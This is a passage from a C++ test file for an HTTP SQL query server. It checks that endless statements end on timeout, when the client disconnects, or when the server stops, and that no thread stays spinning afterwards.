    // does not end the transaction. The client has to roll it back itself.
    for (const auto& [sql, method] : std::vector<std::pair<std::string, const char*>>{{kEndless, "all"}, {endless_write, "run"}}) {
        auto r = post("/api/tx/run", {{"tx_id", tx}, {"sql", sql}, {"params", Json::array()}, {"method", method}});
        EXPECT_EQ(r->status, 400) << method;
        EXPECT_EQ(body(r)["error"], time_up) << method;
    }
    post("/api/tx/rollback", {{"tx_id", tx}});
    // The stopped inserts left no rows, and the insert after this read shows that the writer's
    // connection works again.
    EXPECT_EQ(body(query("SELECT count(*) FROM orders", "all")), Json::parse(R"({"rows":[[0]]})"));
    EXPECT_EQ(body(query("INSERT INTO orders (id, business_id) VALUES ('o1', 'b1')", "run")), Json::parse(R"({"rows":[[1]]})"));
}

// With no bound near: the counter closing its connection ends the statement,
// and stopping the server ends the one whose counter still waits.
// The processor time the whole process has used so far, every thread's together.
std::chrono::nanoseconds process_cpu_time() {
    timespec t{};
    ::clock_gettime(CLOCK_PROCESS_CPUTIME_ID, &t);
    return std::chrono::seconds(t.tv_sec) + std::chrono::nanoseconds(t.tv_nsec);
}

TEST_F(Routes, ACountersStatementEndsWhenItsConnectionClosesAndWhenTheServerStops) {
    // One hour in milliseconds, so the time limit cannot be what ends the statements below.
    ctx->db->limits->bound_ms = 3'600'000;
    for (const std::string& sql : {std::string(kEndless), kEndlessSelect}) {
        SCOPED_TRACE(sql);
        Json request = {{"sql", sql}, {"params", Json::array()}, {"method", "all"}, {"defer_capture", false}};
        const std::string text = request.dump();
        const std::string head = "POST /api/query HTTP/1.1\r\nHost: x\r\nAuthorization: Bearer " + token +
                                 "\r\nContent-Type: application/json\r\nContent-Length: " + std::to_string(text.size()) +
                                 "\r\n\r\n";
        // A raw socket is used because it can be closed while the answer is still due; the
        // fixture's post would sit waiting for the reply.
        const int sock = ::socket(AF_INET, SOCK_STREAM, 0);
        sockaddr_in a{};
        a.sin_family = AF_INET;
        a.sin_port = htons(static_cast<std::uint16_t>(port));
        a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
        ASSERT_EQ(::connect(sock, reinterpret_cast<sockaddr*>(&a), sizeof a), 0);
        const std::string all = head + text;
        ASSERT_EQ(::send(sock, all.data(), all.size(), 0), static_cast<ssize_t>(all.size()));
        // Waits until a connection's lock is held, which means the statement is running. Closing
        // sooner could end the request before it reached the database, and the check after it
        // would then prove nothing.
        ASSERT_TRUE(wait_until([&] { return a_connection_is_busy(*ctx->db); })) << "the statement never began";
        ::close(sock);
        EXPECT_TRUE(wait_until([&] { return !a_connection_is_busy(*ctx->db); })) << "it ran on after its counter left";
        // And the server is idle once it has stopped: no core goes on spinning for it. A starved machine only gives
        // a spinning thread less time, so the check can miss the fault there but never sees one that is not.
        const auto wall_from = std::chrono::steady_clock::now();
        const auto cpu_from = process_cpu_time();
        std::this_thread::sleep_for(300ms);
        // Over 300 ms the whole process may use about 100 ms of processor time. A single thread
        // left spinning would use close to the full 300.
        EXPECT_LT(process_cpu_time() - cpu_from, (std::chrono::steady_clock::now() - wall_from) / 3) << "a core stayed busy";
        EXPECT_EQ(body(post("/api/query", {{"sql", "SELECT 2"}, {"params", Json::array()}, {"method", "all"}, {"defer_capture", false}})),
                  Json::parse(R"({"rows":[[2]]})"));
    }

    // The request runs on its own thread, since its statement ends only when the server is
    // stopped. What it gets back is not checked, just that it returns.
    auto waiting = std::async(std::launch::async, [&] {
        return post("/api/query", {{"sql", kEndless}, {"params", Json::array()}, {"method", "all"}, {"defer_capture", false}});
    });
    ASSERT_TRUE(wait_until([&] { return a_connection_is_busy(*ctx->db); }));
    // The stop runs beside the test, so that waiting for it can be given a limit and a hang is
    // reported with its reason.
    auto stopping = std::async(std::launch::async, [&] { http->stop(); });
    ASSERT_EQ(stopping.wait_for(10s), std::future_status::ready) << "the stop waited for a statement that never ends";
    ASSERT_EQ(waiting.wait_for(10s), std::future_status::ready);
    EXPECT_FALSE(a_connection_is_busy(*ctx->db));
}

}  // namespace
